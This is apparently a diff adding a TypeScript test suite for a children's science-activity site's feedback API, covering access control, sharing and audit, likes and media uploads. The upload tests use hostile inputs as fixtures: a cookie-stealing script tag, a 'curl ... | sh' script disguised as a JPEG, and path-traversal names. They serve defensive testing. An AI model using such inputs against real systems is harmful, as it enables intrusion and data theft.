@@ -1,0 +1,558 @@
+import { existsSync, mkdtempSync, readFileSync, readdirSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import type { FastifyInstance, InjectOptions } from 'fastify';
+import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { MEDIA_SAMPLES, TEST_CONTENT_DIR, buildTestApp, multipartBody, signIn, startTestService, userIdOf } from '../testing.ts';
+import type { MultipartFile, TestService } from '../testing.ts';
+import type { ResultJson } from './feedback.ts';
+
+// Fixture activities and demo results (seed/test_fixtures/content/feedbacks.json).
+const SALT = '65a0000000000000000000a1'; // 会跳舞的盐 Salt
+const MILK = '65a0000000000000000000a2'; // 彩虹牛奶
+const WATER = '65a0000000000000000000a3'; // 水的表面张力 WATER
+const TOPIC = '65a0000000000000000000b1';
+const E = {
+  published: '65b0000000000000000000e1', // student, SALT, shared and approved, titled 跳舞的盐粒, rated 2 in the seed
+  pending: '65b0000000000000000000e2', // other student, MILK, shared, not audited
+  private: '65b0000000000000000000e3', // student, WATER, completed, not shared
+  rejected: '65b0000000000000000000e4', // other student, SALT, shared, rejected
+};
+
+const PHONES = { student: '13800000001', auditor: '13800000002', admin: '13800000003', other: '13800000006' } as const;
+type Who = keyof typeof PHONES | 'anonymous';
+
+let app: FastifyInstance;
+let salt: string;
+let uploadDir: string;
+const tokens: Partial<Record<Who, string>> = {};
+const ids: Record<keyof typeof PHONES, string> = { student: '', auditor: '', admin: '', other: '' };
+
+beforeEach(async () => {
+  uploadDir = mkdtempSync(join(tmpdir(), 'feedback-test-'));
+  ({ app, salt } = await buildTestApp({ contentDir: TEST_CONTENT_DIR, uploadDir }));
+  for (const who of Object.keys(PHONES) as (keyof typeof PHONES)[]) {
+    tokens[who] = await signIn(app, salt, PHONES[who]);
+    ids[who] = await userIdOf(app, salt, PHONES[who]);
+  }
+});
+
+afterEach(async () => {
+  await app.close();
+  rmSync(uploadDir, { recursive: true, force: true });
+});
+
+function as(who: Who | string, options: InjectOptions) {
+  const token = who === 'anonymous' ? undefined : (tokens[who as keyof typeof PHONES] ?? who);
+  return app.inject({ ...options, headers: { ...options.headers, ...(token !== undefined && { authorization: `Bearer ${token}` }) } });
+}
+const get = (who: Who | string, url: string) => as(who, { method: 'GET', url });
+const post = (who: Who | string, url: string, payload: Record<string, unknown>) => as(who, { method: 'POST', url, payload });
+
+const feedbackIds = (body: { feedbacks: { _id: string }[] }) => body.feedbacks.map((result) => result._id);
+const IF_PUBLISH = encodeURIComponent('是');
+
+describe('a result record', () => {
+  it('carries every member of UserFeedbackEntity with its activity and author', async () => {
+    const reply = await get('student', `/feedback/get_feedback/resource_user_id?resourceType=feedback&resourceID=${SALT}&userID=${ids.student}`);
+    expect(reply.statusCode).toBe(200);
+    const { feedback, count } = reply.json<{ feedback: ResultJson; count: number }>();
+    expect(count).toBe(1);
+    expect(Object.keys(feedback).sort()).toEqual(
+      [
+        '_id', 'resourceType', 'resourceID', 'userID', 'description', 'playImages', 'playVideos', 'thumbnail',
+        'ifCompleted', 'rating', 'createTime', 'title', 'in_activity', 'in_user', 'ifShare', 'ifPassShare',
+      ].sort(),
+    );
+    expect(feedback).toEqual({
+      _id: E.published,
+      resourceType: 'activity',
+      resourceID: SALT,
+      userID: ids.student,
+      description: ['盐真的跳起来了！'],
+      playImages: ['p1.jpg'],
+      playVideos: [],
+      thumbnail: [],
+      ifCompleted: true,
+      rating: 2,
+      createTime: '2024-02-01T08:00:00.000Z',
+      title: '跳舞的盐粒',
+      in_activity: { _id: SALT, title: '会跳舞的盐 Salt' },
+      in_user: { _id: ids.student, username: '科学小明同学' },
+      ifShare: true,
+      ifPassShare: true,
+    });
+  });
+
+  it('serves the seeded media under /user_file/activity/<userID>/<resourceID>/', async () => {
+    const reply = await get('anonymous', `/user_file/activity/${ids.student}/${SALT}/p1.jpg`);
+    expect(reply.statusCode).toBe(200);
+    expect(reply.headers['content-type']).toBe('image/jpeg');
+  });
+
+  it('answers null and count 0 for an activity without a result, then creates an empty one once', async () => {
+    const url = `/feedback/get_feedback/resource_user_id?resourceType=feedback&resourceID=${MILK}&userID=${ids.student}`;
+    expect((await get('student', url)).json()).toEqual({ feedback: null, count: 0 });
+
+    const body = { resourceType: 'activity', resourceID: MILK, userID: ids.student };
+    const created = await post('student', '/feedback/post_feedback/resource_user_id', body);
+    expect(created.statusCode).toBe(200);
+    const first = created.json<{ message: string; id: string; feedback: ResultJson }>();
+    expect(first.message).toBe('作品记录已创建');
+    expect(first.id).toMatch(/^[0-9a-f]{24}$/);
+    expect(first.feedback).toMatchObject({
+      _id: first.id,
+      resourceID: MILK,
+      userID: ids.student,
+      description: [],
+      playImages: [],
+      playVideos: [],
+      thumbnail: [],
+      ifCompleted: false,
+      rating: 0,
+      ifShare: false,
+      ifPassShare: null,
+    });
+
+    const again = (await post('student', '/feedback/post_feedback/resource_user_id', body)).json<{ message: string; id: string }>();
+    expect(again).toMatchObject({ message: '作品记录已存在', id: first.id });
+    expect((await get('student', url)).json()).toMatchObject({ count: 1, feedback: { _id: first.id } });
+  });
+
+  it.each([
+    ['reading without a token', () => get('anonymous', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`), 401],
+    ['reading with a wrong token', () => get('bad-token', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`), 401],
+    ['reading another user’s result', () => get('other', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`), 403],
+    ['creating without a token', () => post('anonymous', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: MILK, userID: ids.student }), 401],
+    ['creating for another user', () => post('other', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: MILK, userID: ids.student }), 403],
+    ['creating for an unknown activity', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: 'ffffffffffffffffffffffff', userID: ids.student }), 404],
+    ['creating for a topic', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'activity', resourceID: TOPIC, userID: ids.student }), 404],
+    ['creating another kind of result', () => post('student', '/feedback/post_feedback/resource_user_id', { resourceType: 'topic', resourceID: MILK, userID: ids.student }), 400],
+  ])('refuses %s', async (_case, send, status) => {
+    const reply = await send();
+    expect(reply.statusCode).toBe(status);
+    expect(reply.json()).toHaveProperty('message');
+  });
+
+  it('lets an auditor read anyone’s result', async () => {
+    const reply = await get('auditor', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`);
+    expect(reply.json()).toMatchObject({ count: 1, feedback: { _id: E.private } });
+  });
+});
+
+describe('result listings', () => {
+  const all = (ifPublish: string) => `/feedback/get_feedback_all?ifPublish=${ifPublish}&limit=10&currentPage=1`;
+
+  it.each([
+    ['anyone, published only', 'anonymous', all(IF_PUBLISH), [E.published]],
+    ['anyone, no filter: still published only', 'anonymous', all(''), [E.published]],
+    ['an author, published only', 'other', all(IF_PUBLISH), [E.published]],
+    ['an author, no filter: published and their own', 'other', all(''), [E.rejected, E.pending, E.published]],
+    ['an auditor: the audit queue, awaiting decision first', 'auditor', all(IF_PUBLISH), [E.pending, E.rejected, E.published]],
+    ['an administrator, no filter: every completed result', 'admin', all(''), [E.rejected, E.private, E.pending, E.published]],
+  ] as const)('get_feedback_all for %s', async (_case, who, url, expected) => {
+    const reply = await get(who, url);
+    expect(reply.statusCode).toBe(200);
+    const body = reply.json<{ feedbacks: ResultJson[] }>();
+    expect(feedbackIds(body)).toEqual(expected);
+    for (const result of body.feedbacks) expect(result).not.toHaveProperty('if_favourite');
+  });
+
+  it('pages get_feedback_all', async () => {
+    const page = (n: number) => get('admin', `/feedback/get_feedback_all?ifPublish=&limit=3&currentPage=${n}`);
+    expect(feedbackIds((await page(1)).json())).toEqual([E.rejected, E.private, E.pending]);
+    expect(feedbackIds((await page(2)).json())).toEqual([E.published]);
+  });
+
+  it('get_feedback_all_if_favourite tells each user whether they like each result', async () => {
+    await post('auditor', '/feedback/saveMyFavourite', { feedback_ID: E.published, user_ID: ids.auditor });
+    for (const [who, liked] of [['other', false], ['auditor', true]] as const) {
+      const reply = await get(
+        who,
+        `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&resourceType=feedback&limit=10&currentPage=1&user_id=${ids[who]}`,
+      );
+      const body = reply.json<{ feedbacks: ResultJson[] }>();
+      expect(feedbackIds(body)).toEqual([E.published]);
+      expect(body.feedbacks[0]).toMatchObject({ if_favourite: liked, rating: 3 });
+    }
+  });
+
+  it('lists a user’s own results, shared or not, however ifPublish is set', async () => {
+    const mine = (ifPublish: string, who: Who = 'student', owner = ids.student) =>
+      get(
+        who,
+        `/feedback/get_my_feedback_all?ifPublish=${ifPublish}&user%5Busername%5D=x&user%5Bid%5D=${owner}&user%5B_id%5D=${owner}&user%5Brole%5D=&resourceType`,
+      );
+    expect(feedbackIds((await mine(IF_PUBLISH)).json())).toEqual([E.private, E.published]);
+    expect(feedbackIds((await mine('')).json())).toEqual([E.private, E.published]);
+    const own = (await mine(IF_PUBLISH)).json<{ feedbacks: ResultJson[] }>().feedbacks;
+    expect(own[1]).toMatchObject({ if_favourite: false, in_user: { username: '科学小明同学' } });
+    // An administrator may look at anyone's list; "是" then shows what the public sees.
+    expect(feedbackIds((await mine(IF_PUBLISH, 'admin')).json())).toEqual([E.published]);
+    expect(feedbackIds((await mine('', 'admin')).json())).toEqual([E.private, E.published]);
+    expect((await mine(IF_PUBLISH, 'other')).statusCode).toBe(403);
+    expect((await mine(IF_PUBLISH, 'anonymous')).statusCode).toBe(401);
+  });
+
+  it('refuses a profile whose id and _id differ, and listings naming another user', async () => {
+    const reply = await get('student', `/feedback/get_my_feedback_all?ifPublish=&user%5Bid%5D=${ids.student}&user%5B_id%5D=${ids.other}`);
+    expect(reply.statusCode).toBe(400);
+    const fav = await get('student', `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&user_id=${ids.other}`);
+    expect(fav.statusCode).toBe(403);
+    expect(fav.json()).toEqual({ message: '没有权限执行此操作' });
+  });
+
+  it.each([
+    ['a published result, to anyone', 'anonymous', SALT, 'student', [E.published]],
+    ['a private result, to anyone', 'anonymous', WATER, 'student', []],
+    ['a private result, to another user', 'other', WATER, 'student', []],
+    ['a private result, to its author', 'student', WATER, 'student', [E.private]],
+    ['a private result, to an auditor', 'auditor', WATER, 'student', [E.private]],
+    ['no result', 'student', MILK, 'student', []],
+  ] as const)('get_feedback_lookup shows %s', async (_case, who, activity, owner, expected) => {
+    const reply = await get(who, `/feedback/get_feedback_lookup/resource_user_id?resourceType&resourceID=${activity}&userID=${ids[owner]}`);
+    expect(reply.statusCode).toBe(200);
+    expect(feedbackIds(reply.json())).toEqual(expected);
+  });
+
+  it.each([
+    ['anyone, by part of a title', 'anonymous', '盐', [['会跳舞的盐 Salt', [E.published]]]],
+    ['anyone, in another case', 'anonymous', 'salt', [['会跳舞的盐 Salt', [E.published]]]],
+    ['an author, who also sees their own', 'other', 'SALT', [['会跳舞的盐 Salt', [E.rejected, E.published]]]],
+    ['anyone, an empty title', 'anonymous', '', [['会跳舞的盐 Salt', [E.published]]]],
+    ['anyone, nothing matching', 'anonymous', '火山', []],
+  ] as const)('/null/search groups results by activity for %s', async (_case, who, title, expected) => {
+    const reply = await get(who, `/null/search?title=${encodeURIComponent(title)}`);
+    expect(reply.statusCode).toBe(200);
+    const groups = reply.json<{ feedbacks: { title: string; feedback: ResultJson[] }[] }>().feedbacks;
+    expect(groups.map((group) => [group.title, group.feedback.map((result) => result._id)])).toEqual(expected);
+  });
+
+  it.each(['limit=0', 'limit=abc', 'currentPage=0', 'ifPublish=%E5%90%A6'])('refuses %s', async (query) => {
+    expect((await get('anonymous', `/feedback/get_feedback_all?${query}`)).statusCode).toBe(400);
+  });
+});
+
+describe('sharing and audit', () => {
+  const share = (who: Who, feedbackID: string, ifShare: boolean) =>
+    post(who, '/feedback/update_feedback', { resourceType: 'feedback', feedbackID, ifShare });
+  const audit = (who: Who | string, ifPassShare: boolean, resourceID = WATER, userID = ids.student) =>
+    post(who, '/feedback/update_feedback_completed', { resourceType: 'feedback', resourceID, userID, ifPassShare });
+  const publicIds = async () => feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json());
+
+  it('publishes a result only after its author shares it and an auditor approves it', async () => {
+    const shared = await share('student', E.private, true);
+    expect(shared.json()).toMatchObject({ message: '已开启分享,待审核', doc: { _id: E.private, ifShare: true, ifPassShare: null } });
+    expect(await publicIds()).toEqual([E.published]);
+    expect(feedbackIds((await get('auditor', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())[0]).toBe(E.private);
+
+    const passed = await audit('auditor', true);
+    expect(passed.json()).toMatchObject({ message: '审核通过', doc: { ifPassShare: true } });
+    expect(await publicIds()).toEqual([E.private, E.published]);
+
+    expect((await audit('admin', false)).json()).toMatchObject({ message: '审核未通过', doc: { ifPassShare: false } });
+    expect(await publicIds()).toEqual([E.published]);
+
+    await audit('auditor', true);
+    expect((await share('student', E.private, false)).json()).toMatchObject({ message: '已关闭分享', doc: { ifShare: false } });
+    expect(await publicIds()).toEqual([E.published]);
+  });
+
+  it.each([
+    ['sharing another user’s result', () => share('other', E.private, true), 403],
+    ['sharing without a token', () => share('anonymous', E.private, true), 401],
+    ['sharing an unknown result', () => share('student', 'ffffffffffffffffffffffff', true), 404],
+    ['sharing with a text for a boolean', () => post('student', '/feedback/update_feedback', { feedbackID: E.private, ifShare: 'true' }), 400],
+    ['an audit by an ordinary user', () => audit('student', true), 403],
+    ['an audit by the author of another result', () => audit('other', true), 403],
+    ['an audit without a token', () => audit('anonymous', true), 401],
+    ['an audit with a wrong token', () => audit('wrong-token', true), 401],
+    ['an audit of an unknown result', () => audit('auditor', true, MILK), 404],
+  ])('refuses %s', async (_case, send, status) => {
+    const reply = await send();
+    expect(reply.statusCode).toBe(status);
+    expect(reply.json()).toHaveProperty('message');
+    expect(await publicIds()).toEqual([E.published]);
+  });
+});
+
+describe('removing results', () => {
+  const remove = (who: Who, feedbackID: string, resourceID: string, userID: string) =>
+    post(who, '/feedback/remove_feedback_byID', { resourceType: 'feedback', feedbackID, resourceID, userID });
+
+  it('lets the author remove their result with its media', async () => {
+    const reply = await remove('student', E.published, SALT, ids.student);
+    expect(reply.json()).toEqual({ message: '已删除' });
+    expect(
+      (await get('student', `/feedback/get_feedback/resource_user_id?resourceID=${SALT}&userID=${ids.student}`)).json(),
+    ).toEqual({ feedback: null, count: 0 });
+    expect((await get('anonymous', `/user_file/activity/${ids.student}/${SALT}/p1.jpg`)).statusCode).toBe(404);
+    // The other student's result for the same activity keeps its files.
+    expect((await get('anonymous', `/user_file/activity/${ids.other}/${SALT}/p4.jpg`)).statusCode).toBe(200);
+  });
+
+  it('lets an administrator remove anyone’s result', async () => {
+    expect((await remove('admin', E.pending, MILK, ids.other)).json()).toEqual({ message: '已删除' });
+  });
+
+  it.each([
+    ['another user’s result', () => remove('other', E.published, SALT, ids.student), 403],
+    ['one’s own result, naming another user', () => remove('student', E.published, SALT, ids.other), 403],
+    ['an auditor removing someone’s result', () => remove('auditor', E.published, SALT, ids.student), 403],
+    ['without a token', () => remove('anonymous', E.published, SALT, ids.student), 401],
+    ['with the wrong activity', () => remove('student', E.published, WATER, ids.student), 404],
+    ['an unknown result', () => remove('student', 'ffffffffffffffffffffffff', SALT, ids.student), 404],
+  ])('refuses removing %s', async (_case, send, status) => {
+    expect((await send()).statusCode).toBe(status);
+    expect(feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())).toEqual([
+      E.published,
+    ]);
+  });
+});
+
+describe('likes', () => {
+  const like = (who: Who, feedbackId = E.published, userId = ids[who as keyof typeof ids]) =>
+    post(who, '/feedback/saveMyFavourite', { feedback_ID: feedbackId, user_ID: userId });
+  const unlike = (who: Who, feedbackId = E.published, userId = ids[who as keyof typeof ids]) =>
+    post(who, '/feedback/cancelMyFavouriteByItemUserID', { feedback_ID: feedbackId, user_ID: userId });
+  const rate = (who: Who | string, ifAdd: boolean, feedbackId = E.published) =>
+    post(who, `/feedback/update_feedback_rating/${feedbackId}`, { ifAdd });
+
+  it('counts a user’s like once, whichever of the two calls comes first and however often', async () => {
+    expect((await rate('other', true)).json()).toEqual({ rating: 3 });
+    expect((await like('other')).json()).toEqual({ message: '点赞成功', rating: 3 });
+    expect((await like('other')).json()).toEqual({ message: '点赞成功', rating: 3 });
+    for (let i = 0; i < 5; i++) expect((await rate('other', true)).json()).toEqual({ rating: 3 });
+
+    const listing = await get('other', `/feedback/get_feedback_all_if_favourite?ifPublish=${IF_PUBLISH}&user_id=${ids.other}`);
+    expect(listing.json<{ feedbacks: ResultJson[] }>().feedbacks[0]).toMatchObject({ if_favourite: true, rating: 3 });
+
+    expect((await unlike('other')).json()).toEqual({ message: '已取消点赞', rating: 2 });
+    expect((await rate('other', false)).json()).toEqual({ rating: 2 });
+    // Taking away a like the user never gave changes nothing.
+    expect((await rate('student', false)).json()).toEqual({ rating: 2 });
+  });
+
+  it.each([
+    ['liking without a token', () => like('anonymous', E.published, ids.student), 401],
+    ['liking as another user', () => like('student', E.published, ids.other), 403],
+    ['unliking as another user', () => unlike('student', E.published, ids.auditor), 403],
+    ['rating with a wrong token', () => rate('wrong-token', true), 401],
+    ['liking an unpublished result of someone else', () => like('other', E.private), 404],
+    ['rating an unpublished result of someone else', () => rate('other', true, E.private), 404],
+    ['rating with a number', () => post('other', `/feedback/update_feedback_rating/${E.published}`, { ifAdd: 5 }), 400],
+    ['rating an unknown result', () => rate('other', true, 'ffffffffffffffffffffffff'), 404],
+  ])('refuses %s', async (_case, send, status) => {
+    expect((await send()).statusCode).toBe(status);
+    const result = (await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json<{ feedbacks: ResultJson[] }>();
+    expect(result.feedbacks[0]?.rating).toBe(2);
+  });
+});
+
+describe('media uploads', () => {
+  const JPEG = readFileSync(join(TEST_CONTENT_DIR, '..', 'user_file', PHONES.student, SALT, 'p1.jpg'));
+  const PNG = readFileSync(join(TEST_CONTENT_DIR, '..', 'user_file', PHONES.other, MILK, 'p2.png'));
+  const MP4 = Buffer.concat([MEDIA_SAMPLES.mp4, Buffer.alloc(2048, 1)]);
+  const WEBM = Buffer.concat([MEDIA_SAMPLES.webm, Buffer.alloc(2048, 2)]);
+
+  const folder = () => join(uploadDir, 'activity', ids.student, WATER);
+  const filesIn = (dir: string) => (existsSync(dir) ? readdirSync(dir).sort() : []);
+  const staged = () => filesIn(join(uploadDir, '.staging'));
+  const record = async () =>
+    (await get('student', `/feedback/get_feedback/resource_user_id?resourceID=${WATER}&userID=${ids.student}`)).json<{
+      feedback: ResultJson;
+    }>().feedback;
+
+  /** The text fields in the order the client sends them. */
+  const fields = (kind: 'image' | 'video', change: Record<string, string | undefined> = {}): [string, string][] => {
+    const values: Record<string, string | undefined> = {
+      resourceID: WATER,
+      userID: ids.student,
+      feedbackID: E.private,
+      ifCompleted: 'true',
+      ifShare: 'true',
+      description: '我的想法：盐会跳舞',
+      ...change,
+    };
+    const order =
+      kind === 'image'
+        ? ['resourceID', 'userID', 'feedbackID', 'ifCompleted', 'ifShare', 'description']
+        : ['resourceID', 'userID', 'feedbackID', 'ifCompleted', 'description', 'ifShare'];
+    return order.flatMap((name) => (values[name] === undefined ? [] : [[name, values[name] as string] as [string, string]]));
+  };
+  const upload = (who: Who | string, kind: 'image' | 'video', form: [string, string][], files: MultipartFile[]) => {
+    const { payload, headers } = multipartBody(form, files);
+    return as(who, { method: 'POST', url: `/feedback/post_feedback_${kind}_file`, payload, headers });
+  };
+
+  it('replaces the photos of a result with safely named files and asks for a new audit', async () => {
+    await post('auditor', '/feedback/update_feedback_completed', { resourceID: WATER, userID: ids.student, ifPassShare: true });
+    const reply = await upload('student', 'image', fields('image'), [
+      { filename: 'b.jpg_temp.jpg', data: JPEG },
+      { filename: '../../../../evil.png', data: PNG },
+      { filename: '照片.jpg', data: JPEG },
+      { filename: '.hidden.jpg', data: JPEG },
+    ]);
+    expect(reply.statusCode).toBe(200);
+    const doc = reply.json<{ doc: ResultJson }>().doc;
+    expect(doc).toMatchObject({
+      _id: E.private,
+      playImages: ['b.jpg_temp.jpg', 'evil.png', '照片.jpg', 'hidden.jpg'],
+      playVideos: [],
+      thumbnail: [],
+      description: ['我的想法：盐会跳舞'],
+      ifCompleted: true,
+      ifShare: true,
+      ifPassShare: null,
+      in_activity: { _id: WATER },
+    });
+    // The old photo is gone; nothing was written outside the result's folder.
+    expect(filesIn(folder())).toEqual(['b.jpg_temp.jpg', 'evil.png', 'hidden.jpg', '照片.jpg']);
+    expect(filesIn(uploadDir)).toEqual(['.staging', 'activity']);
+    expect(staged()).toEqual([]);
+    const served = await get('anonymous', `/user_file/activity/${ids.student}/${WATER}/${encodeURIComponent('照片.jpg')}`);
+    expect(served.statusCode).toBe(200);
+    expect(served.rawPayload.equals(JPEG)).toBe(true);
+    // Awaiting a new audit, the result is not public.
+    expect(feedbackIds((await get('anonymous', `/feedback/get_feedback_all?ifPublish=${IF_PUBLISH}`)).json())).toEqual([E.published]);
+  });
+
+  it('accepts six photos and numbers repeated names', async () => {
+    const six = Array.from({ length: 6 }, () => ({ filename: 'same.jpg', data: JPEG }));
+    const reply = await upload('student', 'image', fields('image', { description: undefined }), six);
+    expect(reply.json<{ doc: ResultJson }>().doc).toMatchObject({
+      playImages: ['same.jpg', 'same-2.jpg', 'same-3.jpg', 'same-4.jpg', 'same-5.jpg', 'same-6.jpg'],
+      description: [],
+    });
+  });
+
+  it.each([
+    ['an MP4 video', MP4, 'clip.mp4', 'clip.mp4'],
+    ['a WebM video named .mp4', WEBM, 'clip.mp4', 'clip.webm'],
+  ])('sets the video of a result from %s and empties its photos', async (_case, data, filename, stored) => {
+    const reply = await upload('student', 'video', fields('video', { ifShare: 'false' }), [{ filename, data }]);
+    expect(reply.statusCode).toBe(200);
+    expect(reply.json<{ doc: ResultJson }>().doc).toMatchObject({
+      playVideos: [stored],
+      playImages: [],
+      thumbnail: [],
+      ifShare: false,
+      ifCompleted: true,
+    });
+    expect(filesIn(folder())).toEqual([stored]);
+  });
+
+  it('completes a new, empty result with its first upload', async () => {
+    const created = await post('student', '/feedback/post_feedback/resource_user_id', {
+      resourceType: 'activity',
+      resourceID: MILK,
+      userID: ids.student,
+    });
+    const id = created.json<{ id: string }>().id;
+    const reply = await upload('student', 'image', fields('image', { resourceID: MILK, feedbackID: id }), [
+      { filename: 'milk.jpg', data: JPEG },
+    ]);
+    expect(reply.json<{ doc: ResultJson }>().doc).toMatchObject({ _id: id, ifCompleted: true, playImages: ['milk.jpg'] });
+    expect(filesIn(join(uploadDir, 'activity', ids.student, MILK))).toEqual(['milk.jpg']);
+  });
+
+  const HTML = Buffer.from('<!DOCTYPE html><html><body><script>alert(document.cookie)</script></body></html>');
+  const SCRIPT = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');
+  const jpegs = (n: number) => Array.from({ length: n }, (_, i) => ({ filename: `p${i}.jpg`, data: JPEG }));
+
+  // Form changes are resolved when the test runs (the ids are known only then): "OTHER" stands for
+  // the other student's id.
+  it.each([
+    ['an upload without a token', 'anonymous', 'image', {}, jpegs(1), 401, '请先登录'],
+    ['an upload with a wrong token', 'no-such-token', 'image', {}, jpegs(1), 401, '请先登录'],
+    ['a form naming another user', 'student', 'image', { userID: 'OTHER' }, jpegs(1), 403, '没有权限执行此操作'],
+    ['another user’s result', 'student', 'image', { feedbackID: E.pending, resourceID: MILK }, jpegs(1), 403, '没有权限执行此操作'],
+    ['another user’s result, naming oneself', 'other', 'image', { userID: 'OTHER' }, jpegs(1), 403, '没有权限执行此操作'],
+    ['the result of another activity', 'student', 'image', { resourceID: SALT }, jpegs(1), 400, '作品与活动不符'],
+    ['a form without feedbackID', 'student', 'image', { feedbackID: undefined }, jpegs(1), 400, '上传表单内容不正确'],
+    ['a malformed resourceID', 'student', 'image', { resourceID: '../../etc' }, jpegs(1), 400, '上传表单内容不正确'],
+    ['a form with ifShare "yes"', 'student', 'image', { ifShare: 'yes' }, jpegs(1), 400, '上传表单内容不正确'],
+    ['a seventh picture', 'student', 'image', {}, jpegs(7), 400, '最多只能上传6张图片'],
+    ['an HTML page named .jpg', 'student', 'image', {}, [{ filename: 'x.jpg', data: HTML }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
+    ['a script named .jpg', 'student', 'image', {}, [{ filename: 'run.jpg', data: SCRIPT }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
+    ['a good photo followed by an HTML page', 'student', 'image', {}, [...jpegs(1), { filename: 'y.jpg', data: HTML }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
+    ['a video among the photos', 'student', 'image', {}, [{ filename: 'v.mp4', data: MP4 }], 400, '只能上传JPEG、PNG、WebP、GIF或HEIC格式的图片'],
+    ['a photo as the video', 'student', 'video', {}, jpegs(1), 400, '只能上传MP4、MOV或WebM格式的视频'],
+    ['two videos', 'student', 'video', {}, [{ filename: 'a.mp4', data: MP4 }, { filename: 'b.mp4', data: MP4 }], 400, '只能上传一个视频'],
+    ['an upload without files', 'student', 'image', {}, [], 400, '请至少选择一张图片'],
+    ['a photo over 10 MB', 'student', 'image', {}, [{ filename: 'big.jpg', data: Buffer.concat([JPEG, Buffer.alloc(10 * 1024 * 1024)]) }], 413, '每张图片不能超过10MB'],
+  ] as const)('refuses %s and leaves the result and its folder as they were', async (_case, who, kind, change, files, status, message) => {
+    const resolved = Object.fromEntries(
+      Object.entries(change).map(([name, value]) => [name, value === 'OTHER' ? ids.other : value]),
+    ) as Record<string, string | undefined>;
+    const before = await record();
+    const beforeFiles = filesIn(folder());
+    const reply = await upload(who, kind, fields(kind, resolved), [...files]);
+    expect(reply.statusCode).toBe(status);
+    expect(reply.json()).toEqual({ message });
+    expect(await record()).toEqual(before);
+    expect(filesIn(folder())).toEqual(beforeFiles);
+    expect(filesIn(join(uploadDir, 'activity', ids.other, WATER))).toEqual([]);
+    expect(staged()).toEqual([]);
+  });
+
+  it('refuses a JSON body with 415', async () => {
+    const reply = await post('student', '/feedback/post_feedback_image_file', { resourceID: WATER });
+    expect(reply.statusCode).toBe(415);
+    expect(reply.json()).toEqual({ message: '不支持的请求数据类型' });
+  });
+
+  it('keeps the earlier upload when a later one fails', async () => {
+    await upload('student', 'image', fields('image'), [{ filename: 'first.jpg', data: JPEG }]);
+    const before = await record();
+    const reply = await upload('student', 'image', fields('image'), [
+      { filename: 'second.jpg', data: JPEG },
+      { filename: 'third.jpg', data: HTML },
+    ]);
+    expect(reply.statusCode).toBe(400);
+    expect(await record()).toEqual(before);
+    expect(filesIn(folder())).toEqual(['first.jpg']);
+  });
+});
+
+describe('uploads over a real connection', () => {
+  let service: TestService;
+  let token: string;
+  let userId: string;
+  beforeEach(async () => {
+    service = await startTestService({ contentDir: TEST_CONTENT_DIR });
+    token = await signIn(service.app, service.salt, PHONES.student);
+    userId = await userIdOf(service.app, service.salt, PHONES.student);
+  });
+  afterEach(async () => {
+    await service.close();
+  });
+
+  const send = (pictures: number, size = 0) => {
+    const form = new FormData();
+    for (const [name, value] of [['resourceID', WATER], ['userID', userId], ['feedbackID', E.private], ['ifCompleted', 'true'], ['ifShare', 'true'], ['description', '真好玩']]) {
+      form.append(name as string, value as string);
+    }
+    const jpeg = readFileSync(join(TEST_CONTENT_DIR, '..', 'user_file', PHONES.student, SALT, 'p1.jpg'));
+    for (let i = 0; i < pictures; i++) {
+      form.append('fieldname', new Blob([jpeg, new Uint8Array(size)], { type: 'application/octet-stream' }), `p${i}.jpg`);
+    }
+    return fetch(`${service.url}/feedback/post_feedback_image_file`, {
+      method: 'POST',
+      headers: { authorization: `Bearer ${token}` },
+      body: form,
+    });
+  };
+
+  it('answers refusals and successes as the browser sends them', async () => {
+    const tooMany = await send(7);
+    expect(tooMany.status).toBe(400);
+    expect(await tooMany.json()).toEqual({ message: '最多只能上传6张图片' });
+    const tooLarge = await send(1, 11 * 1024 * 1024);
+    expect(tooLarge.status).toBe(413);
+    expect(await tooLarge.json()).toEqual({ message: '每张图片不能超过10MB' });
+    const ok = await send(2);
+    expect(ok.status).toBe(200);
+    expect(await ok.json()).toMatchObject({ doc: { playImages: ['p0.jpg', 'p1.jpg'], description: ['真好玩'] } });
+  });
+});
